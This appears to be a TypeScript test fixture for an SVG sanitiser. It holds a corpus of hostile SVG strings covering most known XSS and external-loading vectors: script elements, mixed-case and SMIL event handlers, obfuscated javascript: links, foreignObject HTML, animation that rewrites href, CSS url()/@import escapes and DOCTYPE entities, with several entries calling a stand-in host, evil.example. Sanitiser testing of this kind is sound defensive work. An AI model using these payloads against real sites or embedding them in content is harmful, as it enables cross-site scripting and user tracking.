// SVG written to attack a sanitiser, one known vector per entry. Each entry is well-formed XML so that it
// reaches the sanitiser instead of being refused as malformed. Plain data: it is also run inside WebKit.

export { assertNothingExecutable } from "./assertNothingExecutable";

export interface HostileSvg {
  name: string;
  svg: string;
}

const NS = 'xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"';
const svg = (body: string, rootAttributes = "") => `<svg ${NS}${rootAttributes} viewBox="0 0 100 100">${body}</svg>`;
const PNG = "data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==";
const SVG_DATA = "data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iYWxlcnQoMSkiLz4=";

export const hostileSvgCorpus: readonly HostileSvg[] = [
  // Script elements
  { name: "script element", svg: svg("<script>alert(1)</script><rect width='10' height='10'/>") },
  { name: "script in CDATA", svg: svg("<script type='text/ecmascript'><![CDATA[alert(document.domain)]]></script>") },
  { name: "script loaded from outside", svg: svg("<script xlink:href='http://evil.example/x.js'/><script href='https://evil.example/y.js'/>") },
  {
    name: "namespaced svg:script",
    svg: svg("<svg:script xmlns:svg='http://www.w3.org/2000/svg'>alert(1)</svg:script><svg:rect xmlns:svg='http://www.w3.org/2000/svg' width='1' height='1'/>"),
  },
  { name: "XHTML script inside SVG", svg: svg("<script xmlns='http://www.w3.org/1999/xhtml'>alert(1)</script>") },

  // Event handlers
  { name: "onload on the root", svg: svg("<rect width='1' height='1'/>", " onload='alert(1)'") },
  {
    name: "event handlers in mixed case",
    svg: svg("<g OnClick='alert(1)' onMouseOver='alert(2)'><rect ONFOCUSIN='alert(3)' onerror='alert(4)' width='1' height='1'/></g>"),
  },
  {
    name: "SMIL event handlers",
    svg: svg("<rect width='1' height='1' onbegin='alert(1)' onend='alert(2)' onrepeat='alert(3)'><animate attributeName='x' dur='1s' onbegin='alert(4)' onend='alert(5)' onrepeat='alert(6)'/></rect>"),
  },

  // Script and data links
  { name: "javascript: link in href", svg: svg("<a href='javascript:alert(1)'><text>x</text></a>") },
  { name: "javascript: link in xlink:href", svg: svg("<a xlink:href='JaVaScRiPt:alert(1)'><text>x</text></a>") },
  { name: "vbscript: link", svg: svg("<a href='vbscript:msgbox(1)'><text>x</text></a>") },
  { name: "data: HTML link", svg: svg("<a href='data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='><text>x</text></a>") },
  { name: "scheme written with entities", svg: svg("<a href='&#106;&#x61;vascript&#58;alert(1)'><text>x</text></a>") },
  { name: "tab and newline inside the scheme", svg: svg("<a href='java&#x09;script:alert(1)' xlink:href='java&#10;script:alert(2)'><text>x</text></a>") },
  { name: "leading blanks before the scheme", svg: svg("<a href=' &#x0A;  javascript:alert(1)'><text>x</text></a>") },
  { name: "link under another XLink prefix", svg: svg("<a xmlns:x='http://www.w3.org/1999/xlink' x:href='javascript:alert(1)'><text>x</text></a>") },
  { name: "web link with a line break inside", svg: svg("<a href='https://ok.example/&#x0A;javascript:alert(1)'><text>x</text></a>") },
  { name: "script link on textPath and tref", svg: svg("<text><textPath href='javascript:alert(1)'>x</textPath><tref xlink:href='http://evil.example/t.svg#t'/></text>") },

  // HTML smuggled in
  {
    name: "foreignObject with HTML, iframe and script",
    svg: svg("<foreignObject width='100' height='100'><body xmlns='http://www.w3.org/1999/xhtml'><iframe src='javascript:alert(1)'/><script>alert(2)</script><img src='x' onerror='alert(3)'/></body></foreignObject>"),
  },
  {
    name: "iframe, embed and object",
    svg: svg("<iframe xmlns='http://www.w3.org/1999/xhtml' srcdoc='&lt;script&gt;alert(1)&lt;/script&gt;'/><embed src='http://evil.example/x.swf'/><object data='http://evil.example/x.html'/>"),
  },
  { name: "base element and xml:base", svg: svg("<base xmlns='http://www.w3.org/1999/xhtml' href='http://evil.example/'/><a xml:base='http://evil.example/' href='https://ok.example/'><text>x</text></a>") },
  { name: "meta refresh", svg: svg("<meta xmlns='http://www.w3.org/1999/xhtml' http-equiv='refresh' content='0;url=javascript:alert(1)'/>") },
  { name: "MathML maction link", svg: svg("<math xmlns='http://www.w3.org/1998/Math/MathML'><maction actiontype='statusline' xlink:href='javascript:alert(1)'><mtext>x</mtext></maction></math>") },

  // Animation rewriting attributes
  { name: "animate rewriting href", svg: svg("<a href='https://ok.example/'><animate attributeName='href' values='javascript:alert(1)' dur='1s'/><text>x</text></a>") },
  { name: "set writing a script link", svg: svg("<a xlink:href='#x'><set attributeName='xlink:href' to='javascript:alert(1)' begin='0s'/><text>x</text></a>") },
  { name: "set attributeName href", svg: svg("<a><set attributeName='href' to='javascript:alert(1)'/><text>x</text></a>") },
  { name: "animate of onload", svg: svg("<animate attributeName='onload' to='alert(1)'/><animate attributeName='onclick' values='alert(1)' begin='click'/>") },
  {
    name: "animateTransform and animateMotion",
    svg: svg("<rect width='1' height='1'><animateTransform attributeName='transform' type='rotate' to='javascript:alert(1)'/><animateMotion path='M0 0' xlink:href='javascript:alert(2)'/></rect>"),
  },
  { name: "discard, handler and listener", svg: svg("<discard begin='0s' href='#a'/><handler xmlns:ev='http://www.w3.org/2001/xml-events' type='application/ecmascript' ev:event='load'>alert(1)</handler><listener event='click' handler='#h'/>", " xmlns:ev='http://www.w3.org/2001/xml-events'") },

  // Outside resources
  { name: "use of an outside document", svg: svg("<use href='http://evil.example/sprite.svg#x'/><use xlink:href='https://evil.example/s.svg#y'/>") },
  { name: "use of an SVG data document", svg: svg(`<use xlink:href='${SVG_DATA}#x'/>`) },
  { name: "image from outside", svg: svg("<image href='http://evil.example/track.png' width='1' height='1'/><image xlink:href='//evil.example/x.png'/>") },
  { name: "image with an SVG data document", svg: svg(`<image href='${SVG_DATA}' width='1' height='1'/>`) },
  { name: "image with a base64 PNG and a src", svg: svg(`<image href='${PNG}' src='http://evil.example/x.png' width='1' height='1'/>`) },
  { name: "image with a script link", svg: svg("<image xlink:href='javascript:alert(1)'/>") },
  { name: "gradient and pattern inheriting from outside", svg: svg("<linearGradient id='g' href='http://evil.example/g.svg#g'/><pattern id='p' xlink:href='http://evil.example/p.svg#p'/>") },
  { name: "feImage (filters are off)", svg: svg("<filter id='f'><feImage href='http://evil.example/x.png'/><feImage xlink:href='javascript:alert(1)'/></filter>") },
  {
    name: "presentation attributes pointing outside",
    svg: svg("<rect width='1' height='1' fill='url(http://evil.example/p.svg#g)' filter='url(https://evil.example/f.svg#f)' mask='url(//evil.example/m.svg#m)' clip-path='url(&quot;http://evil.example/c.svg#c&quot;)' marker-end='u\\72l(http://evil.example/m.svg#e)' cursor='url(http://evil.example/c.png), auto'/>"),
  },
  { name: "xml-stylesheet instruction", svg: `<?xml version="1.0"?><?xml-stylesheet type="text/css" href="http://evil.example/x.css"?><?xml-stylesheet type="text/xsl" href="data:text/xsl,x"?>${svg("<rect width='1' height='1'/>")}` },

  // Style sheets
  { name: "@import in a style sheet", svg: svg("<style>@import url(http://evil.example/a.css); @import 'http://evil.example/b.css' screen; rect { fill: red }</style>") },
  { name: "url() to outside in a style sheet", svg: svg("<style>rect { fill: url(http://evil.example/p.svg#p); } :root { background: url('https://evil.example/t.png') } @font-face { font-family: x; src: url(//evil.example/f.woff2) }</style>") },
  { name: "escaped url() and @import", svg: svg(String.raw`<style>@\69mport 'http://evil.example/a.css'; a { fill: u\72l(http://evil.example/1) } b { fill: \75 rl(http://evil.example/2) } c { fill: \000055RL(http://evil.example/3) } d { fill: u\rl(http://evil.example/4) }</style>`) },
  { name: "url() ending a longer word", svg: svg(String.raw`<style>a { background: -webkit-url(http://evil.example/1) } b { fill: xurl(http://evil.example/2) } c{mask:url/**/(http://evil.example/3)}</style>`) },
  { name: "image-set() with string addresses", svg: svg(`<style>:root { background-image: -webkit-image-set("http://evil.example/1.png" 1x); mask: image-set("http://evil.example/2.png" 1x) }</style>`) },
  { name: "escaped quote hiding a rule", svg: svg(String.raw`<style>a\"{} *{fill:url(http://evil.example/x.svg#p)} b"</style>`) },
  { name: "line break ending a string", svg: svg(`<style>a { font-family: "x\n; fill: url(http://evil.example/x.svg#p) }</style>`) },
  { name: "style breaking out of its element", svg: svg("<style><![CDATA[</style><script>alert(1)</script><style>]]></style><style>a{}&lt;/style&gt;&lt;script&gt;alert(2)&lt;/script&gt;</style>") },
  { name: "script scheme in CSS", svg: svg("<style>a { background: url(javascript:alert(1)) } b { cursor: url('java\\73 cript:alert(2)') }</style>") },
  {
    name: "style attributes loading or running",
    svg: svg("<rect width='1' height='1' style='fill: url(http://evil.example/p.svg#p); background-image: url(https://evil.example/t.png); behavior: url(x.htc); width: expression(alert(1)); -moz-binding: url(http://evil.example/x.xml#x)'/><rect style='stroke: u\\72l(http://evil.example/a); filter: \\75 rl(http://evil.example/b); @import url(http://evil.example/c.css)'/>"),
  },

  // Anchors
  {
    name: "anchor with target, rel and a faked link mark",
    svg: svg("<a href='javascript:alert(1)' target='_top' rel='opener' data-diagram-link=''><text>x</text></a><a data-diagram-link='' target='_parent'><text>y</text></a>"),
  },
  { name: "safe link with a handler", svg: svg("<a href='https://ok.example/' onclick='alert(1)'><text>x</text></a><a xlink:href='mailto:someone@example.org'><text>m</text></a>") },
  { name: "link with a blank or a quote", svg: svg("<a href='https://ok.example/a b'><text>x</text></a><a href='https://ok.example/&quot;onmouseover=alert(1)'><text>y</text></a>") },

  // Document type declarations
  { name: "entity holding a script link", svg: `<!DOCTYPE svg [<!ENTITY js "javascript:alert(1)">]>${svg("<a href='&js;'><text>x</text></a>")}` },
  { name: "entity holding markup", svg: `<!DOCTYPE svg [<!ENTITY s "<script>alert(1)</script><rect onclick='alert(2)' width='1' height='1'/><foreignObject><iframe xmlns='http://www.w3.org/1999/xhtml'/></foreignObject>">]>${svg("&s;")}` },
];
